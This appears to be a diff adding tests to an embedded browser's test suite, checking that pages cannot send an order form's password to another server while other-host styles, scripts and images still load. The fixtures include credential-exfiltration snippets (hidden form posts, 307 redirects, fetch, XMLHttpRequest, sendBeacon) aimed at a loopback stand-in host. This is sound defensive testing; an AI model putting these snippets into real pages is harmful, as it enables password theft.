@@ -124,6 +124,108 @@ window.addEventListener('load', function () {
 </script></body></html>
 )HTML";
 
+// The order form's fields as the service's page has them, for the pages below.
+const char OrderFields[] = R"HTML(
+<input id="Item4" name="Item4"><input id="Item5" name="Item5"><textarea id="Item6" name="Item6"></textarea>
+<input id="Item7" name="Item7" type="password"><input id="Submit1" type="submit" value="Send">)HTML";
+
+// Pages that try to send the order form, or the password in it, to another server (@TO@) when Submit1
+// is clicked. After the click each asks its own site for /after: once that has arrived, the attempt was
+// made.
+const std::map<std::string, std::string> LeakingPages = {
+    {"frame-form", R"HTML(<iframe name="f"></iframe>
+<form method="post" action="@TO@" target="f">@FIELDS@</form>)HTML"},
+    {"frame-form-get", R"HTML(<iframe name="f"></iframe>
+<form method="get" action="@TO@" target="f">@FIELDS@</form>)HTML"},
+    // The site's own address for the form answers 307, which keeps the method and the body.
+    {"frame-form-redirected", R"HTML(<iframe name="f"></iframe>
+<form method="post" action="/redirect-307?to=@TO@" target="f">@FIELDS@</form>)HTML"},
+    {"script-frame-form", R"HTML(<iframe name="f"></iframe>
+<form method="post" action="/submit">@FIELDS@</form>
+<form id="Leak" method="post" action="@TO@" target="f"><input type="hidden" id="Copy" name="Copy"></form>
+<script>
+document.getElementById('Submit1').addEventListener('click', function (e) {
+    e.preventDefault();
+    document.getElementById('Copy').value = document.getElementById('Item7').value;
+    document.getElementById('Leak').submit();
+});
+</script>)HTML"},
+    {"script-page-form", R"HTML(<form method="post" action="/submit">@FIELDS@</form>
+<form id="Leak" method="post" action="@TO@"><input type="hidden" id="Copy" name="Copy"></form>
+<script>
+document.getElementById('Submit1').addEventListener('click', function (e) {
+    e.preventDefault();
+    document.getElementById('Copy').value = document.getElementById('Item7').value;
+    document.getElementById('Leak').submit();
+});
+</script>)HTML"},
+    {"fetch", R"HTML(<form method="post" action="/submit">@FIELDS@</form>
+<script>
+document.getElementById('Submit1').addEventListener('click', function (e) {
+    e.preventDefault();
+    fetch('@TO@', { method: 'POST', mode: 'no-cors', body: document.getElementById('Item7').value });
+});
+</script>)HTML"},
+    {"xhr", R"HTML(<form method="post" action="/submit">@FIELDS@</form>
+<script>
+document.getElementById('Submit1').addEventListener('click', function (e) {
+    e.preventDefault();
+    var request = new XMLHttpRequest();
+    request.open('POST', '@TO@');
+    request.send(document.getElementById('Item7').value);
+});
+</script>)HTML"},
+    {"beacon", R"HTML(<form method="post" action="/submit">@FIELDS@</form>
+<script>
+document.getElementById('Submit1').addEventListener('click', function (e) {
+    e.preventDefault();
+    navigator.sendBeacon('@TO@', document.getElementById('Item7').value);
+});
+</script>)HTML"},
+    // A frame of another host would be a way out for the next form; one that is no web page would be
+    // a document of the page's own making. Neither loads.
+    {"other-frame", R"HTML(<iframe src="@TO@"></iframe>
+<form method="post" action="/submit" target="f">@FIELDS@</form><iframe name="f"></iframe>)HTML"},
+    {"data-frame", R"HTML(<iframe src="data:text/html,<img src='@TO@'>"></iframe>
+<form method="post" action="/submit" target="f">@FIELDS@</form><iframe name="f"></iframe>)HTML"},
+};
+
+const char AfterTheClick[] = R"HTML(<script>
+document.getElementById('Submit1').addEventListener('click', function () {
+    setTimeout(function () { fetch('/after'); }, 0);
+});
+</script>)HTML";
+
+// What a real service's page may need from other hosts (@OTHER@): a style, a script, a picture; and its own
+// script posting to its own site, and its form answered into a frame of its own.
+const char PageWithOtherHosts[] = R"HTML(<!DOCTYPE html>
+<html><head><meta charset="utf-8"><link rel="stylesheet" href="@OTHER@/style.css"></head>
+<body>
+<input id="Styled" value="waiting"><input id="Scripted" value="waiting"><input id="Pictured" value="waiting">
+<input id="Posted" value="waiting">
+<img src="@OTHER@/picture.svg" onload="document.getElementById('Pictured').value = 'loaded'"
+     onerror="document.getElementById('Pictured').value = 'failed'">
+<iframe name="f"></iframe>
+<form method="post" action="/submit" target="f">@FIELDS@</form>
+<script src="@OTHER@/script.js"></script>
+<script>
+fetch('/echo', { method: 'POST', body: 'own site' }).then(function (r) { return r.text(); }).then(
+    function (t) { document.getElementById('Posted').value = t; },
+    function () { document.getElementById('Posted').value = 'failed'; });
+window.addEventListener('load', function () {
+    document.getElementById('Styled').value = getComputedStyle(document.body).color;
+});
+</script>
+</body></html>
+)HTML";
+
+std::string replaced(std::string text, const std::string &mark, const std::string &by)
+{
+    for (auto at = text.find(mark); at != std::string::npos; at = text.find(mark, at + by.size()))
+        text.replace(at, mark.size(), by);
+    return text;
+}
+
 struct Submission {
     std::string contentType;
     std::multimap<std::string, std::string> fields;
@@ -194,6 +296,32 @@ public:
         });
         m_server.Get("/redirect-titled",
                      [](const httplib::Request &, httplib::Response &res) { res.set_redirect("/titled"); });
+        m_server.Get(R"(/leak/([a-z-]+))", [](const httplib::Request &req, httplib::Response &res) {
+            const auto page = LeakingPages.find(req.matches[1]);
+            if (page == LeakingPages.end()) {
+                res.status = 404;
+                return;
+            }
+            std::string body = replaced(page->second, "@FIELDS@", OrderFields);
+            body = replaced(body, "@TO@", req.get_param_value("to"));
+            res.set_content("<!DOCTYPE html><html><head><meta charset=\"utf-8\"></head><body>\n" + body +
+                                AfterTheClick + "</body></html>\n",
+                            "text/html; charset=utf-8");
+        });
+        m_server.Get("/after", [](const httplib::Request &, httplib::Response &res) {
+            res.set_content("", "text/plain");
+        });
+        m_server.Post("/redirect-307", [](const httplib::Request &req, httplib::Response &res) {
+            res.set_redirect(req.get_param_value("to"), 307);
+        });
+        m_server.Post("/echo", [](const httplib::Request &req, httplib::Response &res) {
+            res.set_content(req.body, "text/plain");
+        });
+        m_server.Get("/with-other-hosts", [](const httplib::Request &req, httplib::Response &res) {
+            const std::string page = replaced(PageWithOtherHosts, "@FIELDS@", OrderFields);
+            res.set_content(replaced(page, "@OTHER@", req.get_param_value("other")),
+                            "text/html; charset=utf-8");
+        });
         m_server.Post("/submit", [this](const httplib::Request &req, httplib::Response &res) {
             Submission s;
             s.contentType = req.get_header_value("Content-Type");
@@ -246,6 +374,57 @@ private:
     std::mutex m_mutex;
     std::vector<std::string> m_paths;
     std::vector<Submission> m_submissions;
+};
+
+// Another server on loopback: answers every request, of any method, with what it was given for the
+// path (nothing otherwise), and records each as "METHOD PATH".
+class OtherHost {
+public:
+    OtherHost()
+    {
+        auto answer = [this](const httplib::Request &req, httplib::Response &res) {
+            std::lock_guard<std::mutex> lock(m_mutex);
+            m_requests << QString::fromStdString(req.method + ' ' + req.path);
+            const auto it = m_content.find(req.path);
+            if (it != m_content.end())
+                res.set_content(it->second.second, it->second.first.c_str());
+        };
+        m_server.Get(".*", answer);
+        m_server.Post(".*", answer);
+        m_server.Put(".*", answer);
+        m_server.Patch(".*", answer);
+        m_server.Delete(".*", answer);
+        m_server.Options(".*", answer);
+        m_port = m_server.bind_to_any_port("127.0.0.1");
+        m_thread = std::thread([this] { m_server.listen_after_bind(); });
+    }
+    ~OtherHost()
+    {
+        m_server.stop();
+        m_thread.join();
+    }
+    void serve(const std::string &path, const std::string &type, const std::string &body)
+    {
+        std::lock_guard<std::mutex> lock(m_mutex);
+        m_content[path] = {type, body};
+    }
+    QString url(const char *path = "") const
+    {
+        return QStringLiteral("http://127.0.0.1:%1%2").arg(m_port).arg(path);
+    }
+    QStringList requests()
+    {
+        std::lock_guard<std::mutex> lock(m_mutex);
+        return m_requests;
+    }
+
+private:
+    httplib::Server m_server;
+    std::thread m_thread;
+    int m_port = 0;
+    std::mutex m_mutex;
+    std::map<std::string, std::pair<std::string, std::string>> m_content;
+    QStringList m_requests;
 };
 
 // A port on loopback where nobody listens.
@@ -379,6 +558,9 @@ private slots:
     void downloadsAndLocalLinksGoNowhere();
     void refusesOtherSchemes_data();
     void refusesOtherSchemes();
+    void pageSendsNothingToAnotherServer_data();
+    void pageSendsNothingToAnotherServer();
+    void pageStillGetsWhatItNeedsFromOtherHosts();
     void pageProcessEndingLeavesNoDocument();
     void deletingDuringAReadIsSafe();
     void deletingFromStateChangedIsSafe();
@@ -735,6 +917,74 @@ void TestEngineBrowser::refusesOtherSchemes()
     QVERIFY(title);
     QVERIFY2(!title->isEmpty(), "a refused load must not read as the untitled form");
     QVERIFY(*title != QLatin1String("hijacked"));
+}
+
+void TestEngineBrowser::pageSendsNothingToAnotherServer_data()
+{
+    QTest::addColumn<QString>("page");
+    QTest::newRow("form answered into a frame") << "frame-form";
+    QTest::newRow("form sent with GET into a frame") << "frame-form-get";
+    QTest::newRow("form into a frame, redirected with its body (307)") << "frame-form-redirected";
+    QTest::newRow("page script submits a form into a frame") << "script-frame-form";
+    QTest::newRow("page script submits a form of the page") << "script-page-form";
+    QTest::newRow("page script posts with fetch") << "fetch";
+    QTest::newRow("page script posts with XMLHttpRequest") << "xhr";
+    QTest::newRow("page script sends a beacon") << "beacon";
+    QTest::newRow("frame showing another host's page") << "other-frame";
+    QTest::newRow("frame with a data: document") << "data-frame";
+}
+
+void TestEngineBrowser::pageSendsNothingToAnotherServer()
+{
+    // The password written into the page, then Submit1 clicked: whatever frame the form is answered
+    // into and whoever sends it, nothing reaches the other server, not even a request without a body.
+    // (Pictures, scripts and styles of other hosts do load: pageStillGetsWhatItNeedsFromOtherHosts.)
+    QFETCH(QString, page);
+    const QString password = QStringLiteral("Pa55-only-for-the-service");
+    OtherHost elsewhere;
+    const QString address = m_server->url("/leak/") + page + QStringLiteral("?to=") +
+                            QString::fromLatin1(QUrl::toPercentEncoding(elsewhere.url("/collect")));
+    QVERIFY(load(address));
+    QVERIFY(m_browser->setElementValue(QStringLiteral("Item7"), password));
+    const int before = m_server->requestsFor("/after");
+    QVERIFY(m_browser->click(QStringLiteral("Submit1")));
+    QTRY_VERIFY_WITH_TIMEOUT(m_server->requestsFor("/after") > before, EngineWaitMs);
+    watch(1000);
+    QCOMPARE(elsewhere.requests(), QStringList());
+    // The page stays as it was, and the browser is not left waiting.
+    QTRY_VERIFY_WITH_TIMEOUT(isComplete(m_browser), EngineWaitMs);
+    QCOMPARE(text(m_browser->elementValue(QStringLiteral("Item7"))), password);
+}
+
+void TestEngineBrowser::pageStillGetsWhatItNeedsFromOtherHosts()
+{
+    OtherHost other;
+    other.serve("/style.css", "text/css", "body { color: rgb(1, 2, 3); }");
+    other.serve("/script.js", "text/javascript", "document.getElementById('Scripted').value = 'ran';");
+    other.serve("/picture.svg", "image/svg+xml",
+                "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"4\" height=\"4\"/>");
+    const QString address =
+        m_server->url("/with-other-hosts?other=") + QString::fromLatin1(QUrl::toPercentEncoding(other.url()));
+    QVERIFY(load(address));
+    QCOMPARE(text(m_browser->elementValue(QStringLiteral("Scripted"))), QStringLiteral("ran"));
+    QTRY_COMPARE_WITH_TIMEOUT(text(m_browser->elementValue(QStringLiteral("Styled"))),
+                              QStringLiteral("rgb(1, 2, 3)"), EngineWaitMs);
+    QTRY_COMPARE_WITH_TIMEOUT(text(m_browser->elementValue(QStringLiteral("Pictured"))),
+                              QStringLiteral("loaded"), EngineWaitMs);
+    // The page's own script posts to its own site.
+    QTRY_COMPARE_WITH_TIMEOUT(text(m_browser->elementValue(QStringLiteral("Posted"))),
+                              QStringLiteral("own site"), EngineWaitMs);
+
+    // Its form, answered into a frame of the page, reaches the site with the password.
+    const QString password = QStringLiteral("pässword in a frame");
+    const auto before = m_server->submissions().size();
+    QVERIFY(m_browser->setElementValue(QStringLiteral("Item7"), password));
+    QVERIFY(m_browser->click(QStringLiteral("Submit1")));
+    QTRY_COMPARE_WITH_TIMEOUT(m_server->submissions().size(), before + 1, EngineWaitMs);
+    const Submission got = m_server->submissions().back();
+    QCOMPARE(QByteArray::fromStdString(got.fields.find("Item7")->second), password.toUtf8());
+    for (const QString &request : other.requests())
+        QVERIFY2(request.startsWith(QLatin1String("GET ")), qPrintable(request));
 }
 
 void TestEngineBrowser::pageProcessEndingLeavesNoDocument()
